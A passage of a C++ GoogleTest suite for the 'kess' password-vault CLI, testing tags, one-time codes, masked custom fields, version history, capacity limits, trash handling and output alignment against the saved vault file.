// kess's rich data end to end: tags, one-time codes, custom fields, the
// password history and the trash, each through the real binary and checked
// in the vault file after it was saved and opened again; and an area that
// another program wrote, which kess carries and never rewrites.
#include "kessarin.h"

#include <stdio.h>
#include <string.h>

#include <functional>
#include <set>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "kess_support.h"
#include "rich/rich_data.h"
#include "rich/rich_entry.h"
#include "rich/totp.h"
#include "test_util.h"
#include "vault_codec.h"

#include <nlohmann/json.hpp>

namespace kess_test {
namespace {

using Json = nlohmann::json;
using kess_cli::AreaState;

// The same password reaches a vault by two ways: SetUp writes it with a newline into the file that
// the binary reads through --password-file, while the library and the codec helpers take this
// constant directly. Both must stay the same text, because the tests open with the library what
// the binary saved, and hand the binary files that were built here.
constexpr char kPassword[] = "rich master";

// Each test gets its own fixture object, so its own directory and a freshly initialised vault, and
// no test depends on another's entries. A test changes the vault through kess(), then reads the
// file with records() and rich_of(), which go through the library. What a command printed and what
// it stored are thus checked apart, and an error in show cannot hide one in the saved data.
class KessRichTest : public ::testing::Test {
 protected:
  void SetUp() override {
    write_text(dir_.file("master"), std::string(kPassword) + "\n");
    // A failed assertion here ends SetUp, and GoogleTest then skips the test body, so no test runs
    // against a vault that was never made.
    ASSERT_EQ(kess({"init", vault()}).exit_code, 0);
  }

  // Nothing is cached: each call names the same path, so a test may replace the file there with
  // write_file and the next command reads the new one.
  std::string vault() const { return dir_.file("v.kess"); }

  // Runs one command with the master password supplied, so callers give only the command's own
  // arguments. The vector is taken by value because the option is appended to it. Text in input is
  // for standard input, and fds maps a descriptor number to the text waiting on it, which keeps
  // secrets out of the arguments.
  Outcome kess(std::vector<std::string> args, const std::string& input = "",
               const std::map<int, std::string>& fds = {}) {
    args.push_back("--password-file");
    args.push_back(dir_.file("master"));
    return run_kess(args, input, fds);
  }

  // Adds an entry with the entry password |password| and |args|; its id.
  std::string add(const std::string& title, const std::string& password,
                  std::vector<std::string> args = {},
                  std::map<int, std::string> fds = {}) {
    // Descriptor 3 is taken by the entry password in every add made through this helper, so
    // callers that need more secrets use 4 and up.
    std::vector<std::string> all = {
        "add", vault(), "--title", title, "--entry-password-fd", "3"};
    all.insert(all.end(), args.begin(), args.end());
    // The password becomes the first line on descriptor 3, in front of whatever the caller put
    // there. With no such text, fds[3] is created empty: add("a", "pw") sends "pw\n", and an empty
    // password sends a lone newline.
    fds[3] = password + "\n" + fds[3];
    Outcome added = kess(all, "", fds);
    // This must be EXPECT, since a fatal assertion can't be used in a function that returns a
    // value. A failed add is therefore recorded with its error text and the test goes on with
    // whatever id the next line yields.
    EXPECT_EQ(added.exit_code, 0) << added.err;
    // The id is the first line of standard output. If there is no newline, find gives npos and
    // substr returns the whole output.
    return added.out.substr(0, added.out.find('\n'));
  }

  // Returns the entry as the command's JSON, with secrets masked unless the caller adds --reveal.
  // The exit code is checked before the parse, because after a failed command the parse may throw
  // on output that is no JSON, and the command's error text should be on record by then.
  Json show(const std::string& id, std::vector<std::string> more = {}) {
    std::vector<std::string> args = {"show", vault(), id, "--json"};
    args.insert(args.end(), more.begin(), more.end());
    Outcome shown = kess(args);
    EXPECT_EQ(shown.exit_code, 0) << shown.err;
    return Json::parse(shown.out);
  }

  // The records of the vault file, opened by the library.
  std::vector<kess_entry> records() {
    kess_vault* handle = nullptr;
    EXPECT_EQ(kess_vault_open(kPassword, vault().c_str(), &handle), KESS_OK);
    // The owner closes the vault when the function returns. The entries are handed back as structs
    // held in a vector of their own, so callers may use them after that.
    Vault owned(handle);
    // After a failed open the result is empty, so a test that asserts the number of records first
    // stops there and never indexes into nothing.
    return handle == nullptr ? std::vector<kess_entry>{} : entries_in(handle);
  }

  // Decodes the entry's area into a new box and checks which state the decoder found: kOurs for
  // data in kess's layout, kEmpty for an area with nothing in it. A wrong state is recorded but
  // the box is still returned, so the caller's own checks run as well.
  kess_cli::RichBox rich_of(const kess_entry& entry, AreaState expected) {
    kess_cli::RichBox rich = kess_cli::new_rich();
    EXPECT_EQ(
        kess_cli::decode_area(entry.extension_b, KESS_EXTENSION_B_SIZE, *rich)
            .state,
        expected);
    return rich;
  }

  TempDir dir_;
};

// The ids keep the order in which the command printed them, so comparing the result with a vector
// checks the order of a listing as well as its members.
std::vector<std::string> ids_listed(const std::string& json) {
  std::vector<std::string> ids;
  for (const Json& row : Json::parse(json)) {
    ids.push_back(row["id"]);
  }
  return ids;
}

// Tags are checked at each place they surface: the decoded area in the file, the JSON and the text
// of show, the filter of ls, and search.
TEST_F(KessRichTest, TagsAreAddedRemovedListedSearchedAndSaved) {
  std::string mail = add("mail", "pw", {"--tag", "work", "--tag", "Private"});
  std::string bank = add("bank", "pw", {"--tag", "money"});
  // One edit mixes all three cases. From work, Private it takes Private away, adds mail at the
  // end, and gives work a second time, which must not make a duplicate. What remains is work,
  // mail, in that order.
  Outcome edited = kess({"edit", vault(), mail, "--tag", "mail", "--untag",
                         "Private", "--tag", "work"});
  ASSERT_EQ(edited.exit_code, 0) << edited.err;

  std::vector<kess_entry> saved = records();
  ASSERT_EQ(saved.size(), 2u);
  EXPECT_EQ(rich_of(saved[0], AreaState::kOurs)->tags,
            (kess_cli::WipedVector<kess_cli::WipedString>{"work", "mail"}));

  EXPECT_EQ(show(mail)["tags"], Json({"work", "mail"}));
  Outcome human = kess({"show", vault(), mail});
  // The label is padded so that its value starts in column 10: four letters and six spaces. The
  // width follows the labels shown, so an entry with a longer field name would move the value to
  // the right.
  EXPECT_NE(human.out.find("tags      work, mail\n"), std::string::npos)
      << human.out;
  EXPECT_EQ(ids_listed(kess({"ls", vault(), "--tag", "work", "--json"}).out),
            std::vector<std::string>{mail});
  EXPECT_EQ(ids_listed(kess({"ls", vault(), "--json"}).out),
            (std::vector<std::string>{mail, bank}));
  // "mone" is part of no title or username here, only of the tag money, so a hit shows that search
  // looks into tags and accepts a part of one.
  EXPECT_EQ(ids_listed(kess({"search", vault(), "mone", "--json"}).out),
            std::vector<std::string>{bank});
  EXPECT_EQ(
      ids_listed(
          kess({"search", vault(), "WORK", "--ignore-case", "--json"}).out),
      std::vector<std::string>{mail});

  // The bytes are taken before the command that must fail, and the whole file is compared
  // afterwards, so a save that changed even one byte would show.
  std::vector<uint8_t> before = read_file(vault());
  Outcome missing = kess({"edit", vault(), bank, "--untag", "nope"});
  // Exit code 2 is what these tests expect when something named is not there: here a tag,
  // elsewhere an entry, a field or an earlier version.
  EXPECT_EQ(missing.exit_code, 2);
  EXPECT_EQ(read_file(vault()), before) << "a refused edit saves nothing";
}

TEST_F(KessRichTest, TotpSecretStaysOffTheCommandLineAndGivesTheCode) {
  // RFC 6238's SHA-256 seed; a period of a day keeps the code still while
  // the test runs (it is read before and after, and must be one of them).
  std::string uri =
      "otpauth://totp/x?secret="
      "GEZDGNBVGY3TQOJQGEZDGNBVGY3TQOJQGEZDGNBVGY3TQOJQGEZA"
      "&algorithm=SHA256&digits=8&period=86400";
  // The secret travels on descriptor 4 and only the number of that descriptor appears among the
  // arguments.
  std::string id = add("otp", "pw", {"--totp-fd", "4"}, {{4, uri + "\n"}});
  kess_cli::Totp totp = kess_cli::parse_totp(uri);
  // The expected code is computed by the same parser and generator that kess is built on, once
  // before and once after the run. This compares what the command does with the stored secret, not
  // the algorithm with itself: a secret damaged on its way into the file or out of it gives
  // another code.
  std::string before = kess_cli::totp_code(totp, kess_current_timestamp());
  Outcome code = kess({"totp", vault(), id});
  std::string after = kess_cli::totp_code(totp, kess_current_timestamp());
  ASSERT_EQ(code.exit_code, 0) << code.err;
  EXPECT_TRUE(code.out == before + "\n" || code.out == after + "\n")
      << code.out;
  // The time left goes to standard error, so that standard output holds the code and a newline and
  // nothing else, ready to be piped.
  EXPECT_NE(code.err.find("valid for "), std::string::npos);
  Outcome field = kess({"show", vault(), id, "--field", "totp"});
  EXPECT_TRUE(field.out == before + "\n" || field.out == after + "\n");

  // The masked object is compared as a whole, so a secret member of any form would make it
  // unequal. Three pairs that each begin with a string become a JSON object here, not an array of
  // arrays.
  Json masked = show(id);
  EXPECT_EQ(masked["totp"],
            Json({{"algorithm", "SHA256"}, {"digits", 8}, {"period", 86400}}));
  EXPECT_EQ(show(id, {"--reveal"})["totp"]["secret"],
            "GEZDGNBVGY3TQOJQGEZDGNBVGY3TQOJQGEZDGNBVGY3TQOJQGEZA");
  // The first five letters of the secret are enough to look for: they would appear in the text if
  // any beginning of it were printed.
  EXPECT_EQ(kess({"show", vault(), id}).out.find("GEZDG"), std::string::npos);

  std::vector<kess_entry> saved = records();
  ASSERT_EQ(saved.size(), 1u);
  kess_cli::RichBox rich = rich_of(saved[0], AreaState::kOurs);
  ASSERT_TRUE(rich->totp);
  // The area holds the decoded key, not the base32 text. The 52 characters carry 260 bits, which
  // are 32 whole bytes and 4 bits left over, and those 4 bits add no byte.
  EXPECT_EQ(rich->totp->key, "12345678901234567890123456789012");

  // Once the secret is removed, asking for a code is a lookup that finds nothing, so it exits with
  // 2. The last command exits with 1 instead, because "!" is in no base32 alphabet and the input
  // itself is wrong.
  ASSERT_EQ(kess({"edit", vault(), id, "--no-totp"}).exit_code, 0);
  EXPECT_EQ(kess({"totp", vault(), id}).exit_code, 2);
  EXPECT_EQ(
      kess({"edit", vault(), id, "--totp-fd", "0"}, "not base32!\n").exit_code,
      1);
}

TEST_F(KessRichTest, CustomFieldsSecretOnesMasked) {
  // The name ends at the first equals sign, so "branch=x=y" gives the field branch the value
  // "x=y". The secret field has only its name among the arguments, and its value is read from
  // descriptor 4.
  std::string id = add("bank", "pw",
                       {"--set", "account=DE00 1234", "--set", "branch=x=y",
                        "--set-secret", "PIN", "--secret-fd", "4"},
                       {{4, "4711\n"}});
  Json masked = show(id);
  // The secret field has no value member at all when masked, so a reader of the JSON can tell
  // "hidden" from "empty". The order is the order in which the fields were given.
  EXPECT_EQ(masked["fields"],
            Json::parse(R"([{"name": "account", "value": "DE00 1234",
                             "secret": false},
                            {"name": "branch", "value": "x=y", "secret": false},
                            {"name": "PIN", "secret": true}])"));
  Outcome human = kess({"show", vault(), id});
  // Eight asterisks stand for a value of four characters, so the mask does not give away the
  // length.
  EXPECT_NE(human.out.find("PIN       ********\n"), std::string::npos);
  EXPECT_EQ(human.out.find("4711"), std::string::npos);
  EXPECT_EQ(show(id, {"--reveal"})["fields"][2]["value"], "4711");
  // Asking for a field by name is enough to print it, a secret one included, without --reveal.
  EXPECT_EQ(kess({"show", vault(), id, "--field", "PIN"}).out, "4711\n");
  EXPECT_EQ(kess({"show", vault(), id, "--field", "account"}).out,
            "DE00 1234\n");

  // Setting a name that exists replaces the value in its place, and unsetting takes the field out.
  // From account, branch, PIN the edit leaves account with its new value, then PIN, still marked
  // as secret.
  ASSERT_EQ(kess({"edit", vault(), id, "--unset", "branch", "--set",
                  "account=changed"})
                .exit_code,
            0);
  kess_cli::RichBox rich = rich_of(records()[0], AreaState::kOurs);
  ASSERT_EQ(rich->fields.size(), 2u);
  EXPECT_EQ(rich->fields[0].value, "changed");
  EXPECT_EQ(rich->fields[1].name, "PIN");
  EXPECT_TRUE(rich->fields[1].secret);
  // The two refusals differ: an argument with no equals sign is malformed and exits with 1, while
  // a field that the entry does not have exits with 2.
  EXPECT_EQ(kess({"edit", vault(), id, "--set", "novalue"}).exit_code, 1);
  EXPECT_EQ(kess({"edit", vault(), id, "--unset", "nope"}).exit_code, 2);
}

// The password runs through first, second, third, and the rename comes after that. Each edit that
// changes something puts the version before it at the front, so the rename leaves "mail" with
// "third" as the newest one kept.
TEST_F(KessRichTest, HistoryKeepsEveryPasswordNewestFirst) {
  std::string id = add("mail", "first");
  // "third" is given twice on purpose: the second time the entry is already so, and the history
  // must not grow. Four edits in all therefore leave three versions.
  for (const char* next : {"second", "third", "third"}) {
    ASSERT_EQ(kess({"edit", vault(), id, "--entry-password-fd", "0"},
                   std::string(next) + "\n")
                  .exit_code,
              0);
  }
  ASSERT_EQ(kess({"edit", vault(), id, "--title", "renamed"}).exit_code, 0);
  Json history = show(id, {"--history", "--reveal"})["history"];
  // The rename keeps the whole version before it; an edit that changes
  // nothing adds nothing.
  ASSERT_EQ(history.size(), 3u) << history.dump();
  EXPECT_EQ(history[0]["title"], "mail");
  EXPECT_EQ(history[0]["password"], "third");
  EXPECT_EQ(history[1]["password"], "second");
  EXPECT_EQ(history[2]["password"], "first");
  // Without --reveal the old passwords are masked like the current one, yet each version still has
  // its numbered line, up to 3.
  Outcome masked = kess({"show", vault(), id, "--history"});
  EXPECT_EQ(masked.out.find("first"), std::string::npos);
  EXPECT_NE(masked.out.find("history   3  until "), std::string::npos);
}

// Every field of an edited entry is kept in its history, listed by number,
// and any version can be brought back; the one it replaces is kept in turn.
TEST_F(KessRichTest, WholeVersionsAreListedAndOneIsBroughtBack) {
  std::string id = add("mail", "first", {"--tag", "work", "--set", "PIN=12"});
  // Title, username, tags, a field and the password all change in one command. That makes a single
  // version, not one for each change, so the history holds exactly one afterwards.
  Outcome edited = kess({"edit", vault(), id, "--title", "webmail",
                         "--username", "bob", "--untag", "work", "--tag",
                         "home", "--unset", "PIN", "--entry-password-fd", "0"},
                        "second\n");
  ASSERT_EQ(edited.exit_code, 0) << edited.err;

  Outcome masked = kess({"show", vault(), id, "--history"});
  ASSERT_EQ(masked.exit_code, 0) << masked.err;
  // Each pattern begins with the newline before it, which ties it to the start of a line. The two
  // spaces then show that these lines belong to the version above them and are not the entry's
  // current values.
  for (const char* line : {"\nhistory   1  until ", "\n  title     mail\n",
                           "\n  username\n" /* empty: no space after it */,
                           "\n  password  ********\n", "\n  tags      work\n",
                           "\n  PIN       12\n"}) {
    EXPECT_NE(masked.out.find(line), std::string::npos) << line << masked.out;
  }
  EXPECT_EQ(masked.out.find("first"), std::string::npos) << masked.out;
  Json history = show(id, {"--history", "--reveal"})["history"];
  ASSERT_EQ(history.size(), 1u) << history.dump();
  EXPECT_EQ(history[0]["version"], 1);
  EXPECT_EQ(history[0]["title"], "mail");
  // An empty field is kept as an empty field. Restoring this version must therefore clear "bob"
  // again, which is checked further down.
  EXPECT_EQ(history[0]["username"], "");
  EXPECT_EQ(history[0]["password"], "first");
  EXPECT_EQ(history[0]["tags"], Json::array({"work"}));
  EXPECT_EQ(history[0]["fields"][0]["value"], "12");

  // No such version: refused, the file as it was.
  std::vector<uint8_t> before = read_file(vault());
  Outcome missing = kess({"restore", vault(), id, "--version", "2"});
  EXPECT_EQ(missing.exit_code, 2);
  EXPECT_NE(missing.err.find("has 1 earlier version"), std::string::npos)
      << missing.err;
  EXPECT_EQ(read_file(vault()), before);

  // A restore is an edit like any other: the version that it replaces goes to the front of the
  // history, and the one brought back stays in its place. One version becomes two, "webmail" first
  // and "mail" behind it.
  Outcome restored = kess({"restore", vault(), id, "--version", "1"});
  ASSERT_EQ(restored.exit_code, 0) << restored.err;
  Json now = show(id, {"--history", "--reveal"});
  EXPECT_EQ(now["title"], "mail");
  EXPECT_EQ(now["username"], "");
  EXPECT_EQ(now["password"], "first");
  EXPECT_EQ(now["tags"], Json::array({"work"}));
  EXPECT_EQ(now["fields"][0]["name"], "PIN");
  ASSERT_EQ(now["history"].size(), 2u) << now.dump();
  EXPECT_EQ(now["history"][0]["title"], "webmail");
  EXPECT_EQ(now["history"][0]["password"], "second");
  EXPECT_EQ(now["history"][1]["title"], "mail");
}

// A history written before whole versions were kept holds passwords alone:
// it is listed, and bringing one back changes the password only.
TEST_F(KessRichTest, AnOldPasswordOnlyHistoryIsListedAndBroughtBack) {
  std::string id = add("mail", "current", {"--tag", "work"});
  {
    kess_vault* handle = nullptr;
    ASSERT_EQ(kess_vault_open(kPassword, vault().c_str(), &handle), KESS_OK);
    // The owner lives only inside this block, so the handle is closed before the next command
    // opens the same file.
    Vault owned(handle);
    kess_entry entry = entries_in(handle)[0];
    kess_cli::RichBox rich = rich_of(entry, AreaState::kOurs);
    // Only a password and a time are given, which is all that such an old item held. Its other
    // parts stay as a new item has them.
    rich->history.push_back({"older", 1700000000});
    // The change moves outwards in three steps: the box is encoded into this copy of the entry,
    // the update puts the copy into the open vault, and the save writes the file. Without any one
    // of them the command below would see the entry as it was.
    kess_cli::store_rich(entry, *rich);
    ASSERT_EQ(kess_vault_update_entry(handle, &entry), KESS_OK);
    ASSERT_EQ(kess_vault_save(handle, vault().c_str()), KESS_OK);
  }
  Outcome listed = kess({"show", vault(), id, "--history", "--reveal"});
  ASSERT_EQ(listed.exit_code, 0) << listed.err;
  EXPECT_NE(listed.out.find("\nhistory   1  until "), std::string::npos);
  EXPECT_NE(listed.out.find("  older\n"), std::string::npos) << listed.out;

  // Title and tags stay as they are, because the old item knows nothing of them. The version that
  // was current is kept whole, though, so the history then holds both kinds side by side.
  ASSERT_EQ(kess({"restore", vault(), id, "--version", "1"}).exit_code, 0);
  Json now = show(id, {"--history", "--reveal"});
  EXPECT_EQ(now["password"], "older");
  EXPECT_EQ(now["title"], "mail");
  EXPECT_EQ(now["tags"], Json::array({"work"}));
  ASSERT_EQ(now["history"].size(), 2u);
  EXPECT_EQ(now["history"][0]["password"], "current");
  EXPECT_EQ(now["history"][0]["title"], "mail") << "kept whole";
}

// Fills the area almost completely, then changes the password until history must give way, and
// shows what is given up and what is not.
TEST_F(KessRichTest, HistoryDropsTheOldestOnlyWhenTheAreaIsFull) {
  // A secret field that leaves room for about two 1000-byte passwords.
  std::string big(kess_cli::rich_capacity(KESS_EXTENSION_B_SIZE) - 2600, 'b');
  // The blob takes all but 2600 bytes of the area. Two old passwords of 1000 bytes and their
  // bookkeeping fit in there, but a third cannot, since the three passwords alone are 3000 bytes.
  std::string id =
      add("full", std::string(1000, '0'),
          {"--set-secret", "blob", "--secret-fd", "4"}, {{4, big + "\n"}});
  // The entry starts with zeros. Storing "1" keeps 0 and storing "2" keeps 1, 0. Storing "3" would
  // keep 2, 1, 0 but must drop 0, and storing "4" drops 1 and leaves 3, 2. So the notice is
  // expected from "3" on, one version at a time.
  for (char c : std::string("1234")) {
    Outcome edited = kess({"edit", vault(), id, "--entry-password-fd", "0"},
                          std::string(1000, c) + "\n");
    ASSERT_EQ(edited.exit_code, 0) << edited.err;
    if (c >= '3') {
      EXPECT_NE(edited.err.find("the oldest 1 was dropped"), std::string::npos)
          << edited.err;
    }
  }
  kess_cli::RichBox rich = rich_of(records()[0], AreaState::kOurs);
  ASSERT_EQ(rich->history.size(), 2u);
  // The current password is the one made of fours and is not part of the history. The newest old
  // one is therefore made of threes.
  EXPECT_EQ(std::string_view(rich->history[0].password),
            std::string(1000, '3'));
  EXPECT_EQ(std::string_view(rich->history[1].password),
            std::string(1000, '2'));
  EXPECT_EQ(std::string_view(rich->field("blob")->value), big)
      << "only history makes room";

  // Data that does not fit is refused with the limit, never cut.
  std::vector<uint8_t> before = read_file(vault());
  Outcome over =
      kess({"edit", vault(), id, "--set", "more=" + std::string(3000, 'm')});
  // The new value of 3000 bytes is more than the 2600 beside the blob, so it would not fit even
  // with no history at all. Dropping old versions cannot help, and the edit is refused.
  EXPECT_EQ(over.exit_code, 7);
  EXPECT_NE(over.err.find("the limit is 34830"), std::string::npos) << over.err;
  EXPECT_EQ(read_file(vault()), before);
}

// a and b go to the trash while c stays live, and the listings are then read with no option, with
// --trash and with --all. After that a is restored, b is deleted by emptying the trash and c is
// purged, which leaves a alone.
TEST_F(KessRichTest, TrashKeepsTheRecordUntilPurgedOrEmptied) {
  std::string a = add("a", "pw");
  std::string b = add("b", "pw");
  std::string c = add("c", "pw");
  ASSERT_EQ(kess({"rm", vault(), a, "--yes"}).exit_code, 0);
  ASSERT_EQ(kess({"rm", vault(), b, "--yes"}).exit_code, 0);
  ASSERT_EQ(records().size(), 3u) << "rm keeps the record, marked";
  // The mark is the time at which the entry was put in the trash, and zero means live. The record
  // stays in its slot, so the listings with --all still give a, b, c.
  EXPECT_NE(rich_of(records()[0], AreaState::kOurs)->trashed, 0);

  EXPECT_EQ(ids_listed(kess({"ls", vault(), "--json"}).out),
            std::vector<std::string>{c});
  // --trash is the trash only, as on every command; --all is both, and
  // its table marks the rows in the trash.
  EXPECT_EQ(ids_listed(kess({"ls", vault(), "--json", "--trash"}).out),
            (std::vector<std::string>{a, b}));
  EXPECT_EQ(ids_listed(kess({"ls", vault(), "--json", "--all"}).out),
            (std::vector<std::string>{a, b, c}));
  // An empty query matches every entry, which makes search a listing here and shows that it draws
  // the line between live and trashed where ls does.
  EXPECT_EQ(ids_listed(kess({"search", vault(), "", "--json"}).out),
            std::vector<std::string>{c});
  EXPECT_EQ(ids_listed(kess({"search", vault(), "", "--json", "--trash"}).out),
            (std::vector<std::string>{a, b}));
  EXPECT_EQ(ids_listed(kess({"search", vault(), "", "--json", "--all"}).out),
            (std::vector<std::string>{a, b, c}));
  std::vector<std::string> table = lines_of(kess({"ls", vault(), "--all"}).out);
  ASSERT_EQ(table.size(), 4u);
  EXPECT_TRUE(table[0].ends_with("MODIFIED             TRASHED")) << table[0];
  EXPECT_TRUE(table[0].starts_with("ID ")) << table[0];
  // The last cell of a row is not padded. Header and rows agree up to the last column, so a time
  // of 19 characters under the 7 of TRASHED makes the row 12 longer. A live row ends after
  // MODIFIED and lacks those 7 and the 2 spaces before them, so it is 9 shorter.
  for (size_t row = 1; row <= 3; ++row) {
    // "2026-01-01 00:00:00" under MODIFIED, and under TRASHED too for a, b.
    EXPECT_EQ(table[row].size(),
              row < 3 ? table[0].size() + 12 : table[0].size() - 9)
        << table[row];
  }
  EXPECT_EQ(lines_of(kess({"ls", vault()}).out)[0].find("TRASHED"),
            std::string::npos);
  // The two options contradict each other, so giving both is an error in the command line and not
  // a lookup that fails.
  EXPECT_EQ(kess({"ls", vault(), "--all", "--trash"}).exit_code, 1);
  Outcome hidden = kess({"show", vault(), a});
  EXPECT_EQ(hidden.exit_code, 2);
  EXPECT_NE(hidden.err.find("in the trash"), std::string::npos);
  EXPECT_EQ(kess({"show", vault(), a, "--trash"}).exit_code, 0);
  // The tables print the first eight characters of an id where these tell entries apart, so that
  // part is what must be absent.
  EXPECT_EQ(kess({"trash", vault()}).out.find(c.substr(0, 8)),
            std::string::npos);

  ASSERT_EQ(kess({"restore", vault(), a}).exit_code, 0);
  EXPECT_EQ(ids_listed(kess({"ls", vault(), "--json"}).out),
            (std::vector<std::string>{a, c}));
  EXPECT_TRUE(rich_of(records()[0], AreaState::kEmpty)->empty())
      << "a restored entry with no other rich data is all zero again";
  // c is live, so there is nothing to bring back: restore looks in the trash only.
  EXPECT_EQ(kess({"restore", vault(), c}).exit_code, 2);

  // Emptying the trash deletes for good: it asks on a terminal, and
  // without one needs --yes.
  std::vector<uint8_t> unasked = read_file(vault());
  Outcome refused = kess({"trash", vault(), "--empty"});
  EXPECT_EQ(refused.exit_code, 1);
  EXPECT_NE(refused.err.find("no terminal to ask on; give --yes"),
            std::string::npos)
      << refused.err;
  EXPECT_EQ(read_file(vault()), unasked);
  // A run that finds nothing old enough still succeeds; it is the number of records that shows
  // that b was spared.
  ASSERT_EQ(kess({"trash", vault(), "--empty", "--older-than", "1", "--yes"})
                .exit_code,
            0);
  EXPECT_EQ(records().size(), 3u) << "b went to the trash just now";
  ASSERT_EQ(kess({"trash", vault(), "--empty", "--yes"}).exit_code, 0);
  // With --purge a live entry is deleted directly, without passing through the trash.
  ASSERT_EQ(kess({"rm", vault(), c, "--purge", "--yes"}).exit_code, 0);
  std::vector<kess_entry> left = records();
  ASSERT_EQ(left.size(), 1u);
  EXPECT_EQ(std::string(left[0].id), a);
}

// Standard output carries what was asked, even when it is nothing (an
// empty listing still has its header); standard error the rest, without
// the error prefix on lines that report no error. show lines up every
// value, however long a custom field's name.
TEST_F(KessRichTest, OutputGoesToItsStreamAndLinesUp) {
  // Every column is as wide as its widest cell and two spaces part them. With no rows the header
  // sets the widths, so an empty vault and a filter that matches nothing print exactly the same
  // line.
  const std::string header = "ID  TITLE  USERNAME  URL  MODIFIED\n";
  Outcome empty = kess({"ls", vault()});
  EXPECT_EQ(empty.exit_code, 0) << empty.err;
  EXPECT_EQ(empty.out, header);
  std::string id = add("mail", "pw",
                       {"--set", "a-rather-long-field-name=x", "--totp-fd", "4",
                        "--tag", "work"},
                       {{4, "JBFHX9CSUMMI2IFV\n"}});
  Outcome untagged = kess({"ls", vault(), "--tag", "home"});
  EXPECT_EQ(untagged.exit_code, 0);
  EXPECT_EQ(untagged.out, header);

  Outcome totp = kess({"totp", vault(), id});
  EXPECT_EQ(totp.exit_code, 0) << totp.err;
  // rfind with position 0 can match only at the very start, so this is a test for the beginning of
  // the text. Any prefix in front of it would fail.
  EXPECT_EQ(totp.err.rfind("valid for ", 0), 0u) << totp.err;
  // Emptying a trash that is already empty is no error. The report still goes to standard error,
  // where it states a count of zero.
  Outcome emptied = kess({"trash", vault(), "--empty", "--yes"});
  EXPECT_EQ(emptied.exit_code, 0);
  EXPECT_EQ(emptied.err,
            "0 entries deleted from the trash of " + vault() + "\n");

  Outcome shown = kess({"show", vault(), id});
  ASSERT_EQ(shown.exit_code, 0) << shown.err;
  // The longest label is the custom field's name with 24 characters. With two spaces after it
  // every value starts in column 26, counted from zero, the short labels included.
  const size_t column = std::string("a-rather-long-field-name  ").size();
  std::vector<std::string> lines = lines_of(shown.out);
  // Guards the loop below, which would pass without checking anything if the output were empty.
  ASSERT_GT(lines.size(), 8u);
  for (const std::string& line : lines) {
    if (line.find(' ') == std::string::npos) {
      continue;  // a label with an empty value
    }
    // The label ends at the first space, and the value begins at the next character that is none.
    // This holds because no label here contains a space; a value may, since the search stops at
    // its first character.
    size_t value = line.find_first_not_of(' ', line.find(' '));
    EXPECT_EQ(value, column) << line;
  }
}

// A vault file may hold one id in two slots, and an id that fills its field
// with no NUL beside an entry whose id is its first 36 bytes: no such id
// names its own slot. ls, search and trash still show each slot with its
// own fields, tags and trash mark, in slot order.
TEST_F(KessRichTest, ListingsShowEachSlotWhenIdsDoNotNameOneSlot) {
  const std::string twin = "7777aaaa-0000-4000-8000-000000000007";
  const std::string prefix(36, 'f');
  // Writes the rich data straight into the slot's area, before any file exists, so each slot gets
  // its own even where two slots share an id.
  auto tagged = [](kess_entry& entry, std::vector<std::string> tags,
                   int64_t trashed) {
    kess_cli::RichBox rich = kess_cli::new_rich();
    for (const std::string& tag : tags) {
      rich->tags.emplace_back(tag);
    }
    rich->trashed = trashed;
    kess_cli::encode_area(*rich, entry.extension_b, KESS_EXTENSION_B_SIZE);
  };
  std::vector<kess_entry> slots = {
      make_entry(twin, "first twin", "u1", ""),
      make_entry(twin, "second twin", "u2", ""),
      make_entry(prefix, "full id", "u3", ""),
      make_entry(prefix, "prefix id", "u4", ""),
      make_entry("1111bbbb-0000-4000-8000-000000000001", "plain", "u5", "")};
  tagged(slots[0], {"work"}, 0);
  tagged(slots[1], {"home"}, 1700000000);
  // The id field has 37 bytes, normally 36 characters and a terminator. Filled completely, it has
  // no end that a C string function would find, and its first 36 bytes equal the next slot's id.
  memset(slots[2].id, 'f', sizeof slots[2].id);  // 37 bytes, no NUL
  tagged(slots[2], {"full"}, 0);
  codec::Salt salt{};
  salt.fill(7);
  // The file is built from the slots in their order. The salt goes to the key derivation as well
  // as into the file, and both must be the same one, or the password would not open it.
  write_file(vault(), codec::encode_file(codec::derive_key(kPassword, salt),
                                         salt, codec::make_payload(slots)));
  const std::string full(37, 'f');

  Outcome listed = kess({"ls", vault(), "--json", "--all"});
  ASSERT_EQ(listed.exit_code, 0) << listed.err;
  Json rows = Json::parse(listed.out);
  ASSERT_EQ(rows.size(), 5u);
  const char* titles[] = {"first twin", "second twin", "full id", "prefix id",
                          "plain"};
  const std::string ids[] = {twin, twin, full, prefix,
                             "1111bbbb-0000-4000-8000-000000000001"};
  // Titles and ids are compared by position, because the ids cannot serve as keys: two rows have
  // the same one.
  for (size_t i = 0; i < rows.size(); ++i) {
    EXPECT_EQ(rows[i]["title"], titles[i]);
    EXPECT_EQ(rows[i]["id"], ids[i]);
  }
  EXPECT_EQ(rows[0]["tags"], Json::array({"work"}));
  EXPECT_EQ(rows[1]["tags"], Json::array({"home"}));
  EXPECT_TRUE(rows[1].contains("trashed"));
  EXPECT_FALSE(rows[0].contains("trashed"));
  EXPECT_EQ(rows[2]["tags"], Json::array({"full"}));
  // This slot was given no tags. It would show "full" if the listing looked up its data by the
  // first 36 bytes of an id.
  EXPECT_EQ(rows[3]["tags"], Json::array());

  // The shared id appears once, for the first twin, because the second twin is in the trash and a
  // plain listing leaves it out.
  EXPECT_EQ(ids_listed(kess({"ls", vault(), "--json"}).out),
            (std::vector<std::string>{twin, full, prefix, ids[4]}));
  Outcome full_tag = kess({"ls", vault(), "--tag", "full", "--json"});
  ASSERT_EQ(full_tag.exit_code, 0) << full_tag.err;
  EXPECT_EQ(Json::parse(full_tag.out)[0]["title"], "full id");
  Outcome found = kess({"search", vault(), "prefix", "--json"});
  ASSERT_EQ(found.exit_code, 0) << found.err;
  EXPECT_EQ(Json::parse(found.out)[0]["title"], "prefix id");
  // The table's short ids tell the full id from its prefix: all 37 bytes.
  std::vector<std::string> table = lines_of(kess({"ls", vault()}).out);
  ASSERT_EQ(table.size(), 5u);
  // The id column is 37 wide and two spaces follow, so a title starts at 39. The full id takes all
  // of that width, and the 36-byte one gets a third space. The 7 and the 9 are the lengths of the
  // two titles.
  EXPECT_EQ(table[2].substr(0, 39 + 7), full + "  full id");
  EXPECT_EQ(table[3].substr(0, 39 + 9), prefix + "   prefix id");
  std::vector<std::string> trash = lines_of(kess({"trash", vault()}).out);
  ASSERT_EQ(trash.size(), 2u);
  // Here the only id has 36 characters, so the title starts at 38. The id is printed whole even
  // though it is the one row, and is not cut to its first eight characters.
  EXPECT_EQ(trash[1].substr(0, 38 + 11), twin + "  second twin");

  // An id that fills its field with no entry beside it that its first 36
